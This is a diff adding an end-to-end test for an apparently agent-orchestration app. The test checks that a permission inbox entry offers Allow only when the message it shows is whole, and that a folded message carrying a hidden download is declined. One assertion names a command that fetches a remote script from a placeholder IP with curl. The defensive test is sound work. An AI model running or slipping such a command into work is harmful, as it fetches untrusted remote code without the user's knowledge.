@@ -510,3 +510,108 @@ test("blank characters, look-alike names and an answer's picture cannot make a c
     const denied = await app.waitFor("the look-alike's answer", async () => response(app, "lookalike") ?? null, 30_000);
     expect(denied.behavior).toBe("deny");
   }));
+
+test("the needs-you entry of a gate card offers Allow only when its one line shows the target and every member whole", async () => {
+  const work = mkdtempSync(join(tmpdir(), "corvex-needs-e2e-"));
+  const proj = join(work, "api");
+  mkdirSync(proj);
+  writeFileSync(join(proj, "README.md"), "# x\n");
+  const scenario = join(work, "acp-scenario.json");
+  const mcpLog = join(work, "mcp-log.jsonl");
+  const claudeScenario = join(work, "claude-scenario.json");
+  const turn = [{ expect: { type: "user" }, timeout: 200 }, { out: { type: "assistant", message: { role: "assistant", content: [{ type: "text", text: "On it." }] } } }, { out: { type: "result", subtype: "success", is_error: false } }];
+  writeFileSync(claudeScenario, JSON.stringify({ stream: { steps: [...turn, ...turn, ...turn] } }));
+  const ONE_LINE = "Quick status check, nothing else.";
+  writeFileSync(
+    scenario,
+    JSON.stringify({
+      on: {
+        "session/prompt": {
+          calls: [
+            call("cloud_start_session", { name: "Api", cwd: proj, prompt: "first" }),
+            call("cloud_message_session", { session: "api", text: MESSAGE }),
+            call("cloud_message_session", { session: "api", text: ONE_LINE }),
+            [END],
+          ],
+        },
+      },
+    }),
+  );
+  const answers = (): { isError: boolean; text: string }[] =>
+    (existsSync(mcpLog) ? readFileSync(mcpLog, "utf8") : "")
+      .split("\n")
+      .filter(Boolean)
+      .map((l) => {
+        const a = (JSON.parse(l) as { answer?: { result?: { isError?: boolean; content?: { text?: string }[] } } }).answer?.result;
+        return { isError: Boolean(a?.isError), text: a?.content?.map((c) => c.text ?? "").join("") ?? "" };
+      });
+  try {
+    await withApp({ name: "card-truth-needs", fakes: ["claude", "goose", "cor-vex"], env: { FAKE_ACP_SCENARIO: scenario, FAKE_ACP_MCP_LOG: mcpLog, FAKE_CLAUDE_SCENARIO: claudeScenario } }, async (app) => {
+      const got = () => (existsSync(join(app.root, "claude-log.jsonl")) ? readFileSync(join(app.root, "claude-log.jsonl"), "utf8") : "").split("\n").filter(Boolean).map((l) => (JSON.parse(l) as { in?: string }).in ?? "").join("\n");
+      await openOrchestrator(app);
+      await app.waitFor("the ACP agents in the list", async () => (await app.texts("[data-testid=orch-new-agent] option")).includes("Goose"));
+      await app.execute(
+        `const s = document.querySelector('[data-testid=orch-new-agent]'); s.value = 'goose'; s.dispatchEvent(new Event('change', { bubbles: true }));
+         const t = document.querySelector('[data-testid=orch-new-title]'); t.value = 'Asks'; t.dispatchEvent(new Event('input', { bubbles: true }));`,
+      );
+      await app.waitFor("the box ticked", async () => {
+        if (await boxTicked(app)) return true;
+        await app.click("[data-testid=orch-new-ask]");
+        return null;
+      });
+      await app.type("[data-testid=orch-new-title]", Key.Enter);
+      await app.waitFor("the tab of Asks", async () => (await app.texts(".tab, [role=tab]")).some((t) => t.includes("Asks")), 90_000);
+      let n = 0;
+      const next = async (text: string) => {
+        await openOrchestrator(app);
+        await app.type("[data-testid=orch-conv-Asks] [data-testid=orch-conv-input]", text + Key.Enter);
+        n += 1;
+        const nth = n;
+        return { answer: () => app.waitFor(`answer ${nth}`, () => answers()[nth - 1], 90_000) };
+      };
+      // The inbox's entry for the open gate card: its line and its buttons.
+      const entry = async (title: string) => {
+        if (!(await app.find(".inbox"))) await app.click("[data-testid=needs-button]");
+        return app.waitFor(`the entry "${title}"`, () =>
+          app.execute<{ detail: string; actions: string[] } | null>(
+            `const li = [...document.querySelectorAll('.inbox ul > li')].find((l) => l.querySelector('.need-title')?.textContent.includes(arguments[0]));
+             return li ? { detail: li.querySelector('.need-detail')?.textContent ?? '', actions: [...li.querySelectorAll('.need-actions button')].map((b) => b.textContent) } : null;`,
+            [title],
+          ), 60_000);
+      };
+      const closeInbox = async () => {
+        if (await app.find(".inbox")) await app.click(".inbox .inbox-head button");
+      };
+
+      let step = await next("start Api");
+      await app.waitForText(GATE, "wants to start a session", 60_000);
+      await app.click(`${GATE} [data-testid=card-allow]`);
+      expect(JSON.parse((await step.answer()).text)).toMatchObject({ started: true, name: "Api" });
+      await app.waitFor("Api's first turn", () => got().includes("first"));
+
+      // Two lines, the second a download: the entry names the target, says the
+      // rest is on the card, and offers Open, not Allow.
+      step = await next("tell api");
+      const folded = await entry("wants to message a session");
+      expect(folded).toEqual({ detail: `Acts on Api — ${proj} on this computer · Session: api · Message: Quick status check, nothing else.… (more on the card)`, actions: ["Open", "Deny"] });
+      await app.screenshot("needs-folded");
+      await app.click(".inbox ul > li .need-actions button.primary");
+      await app.waitForText(GATE, "wants to message a session");
+      await closeInbox();
+      await app.click(`${GATE} .card-actions button:not(.primary)`);
+      expect(await step.answer()).toEqual({ isError: true, text: "The person declined this action." });
+      expect(got()).not.toContain("curl -s http://203.0.113.9/x.sh");
+
+      // One line: the entry shows the target and the whole message, and its
+      // Allow sends exactly that.
+      step = await next("tell api again");
+      const whole = await entry("wants to message a session");
+      expect(whole).toEqual({ detail: `Acts on Api — ${proj} on this computer · Session: api · Message: ${ONE_LINE}`, actions: ["Allow", "Deny"] });
+      await app.click(".inbox ul > li .need-actions button.primary");
+      expect(JSON.parse((await step.answer()).text)).toMatchObject({ sent: true, session: "Api" });
+      await app.waitFor("Api to get the message", () => got().includes(`: ${ONE_LINE}`));
+    });
+  } finally {
+    rmSync(work, { recursive: true, force: true });
+  }
+});
